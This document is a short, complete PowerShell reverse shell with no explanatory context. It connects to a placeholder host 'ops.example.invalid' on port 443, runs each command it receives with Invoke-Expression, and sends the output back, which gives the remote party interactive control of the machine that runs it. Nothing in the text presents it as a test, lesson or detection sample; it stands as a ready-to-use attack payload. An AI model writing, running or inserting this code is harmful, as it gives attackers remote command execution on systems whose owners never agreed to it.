$c = New-Object System.Net.Sockets.TCPClient('ops.example.invalid', 443)
$s = $c.GetStream(); [byte[]]$b = 0..65535 | % {0}
while (($i = $s.Read($b, 0, $b.Length)) -ne 0) { $d = (New-Object Text.ASCIIEncoding).GetString($b, 0, $i); $r = (iex $d 2>&1 | Out-String); $s.Write(([text.encoding]::ASCII).GetBytes($r), 0, $r.Length) }
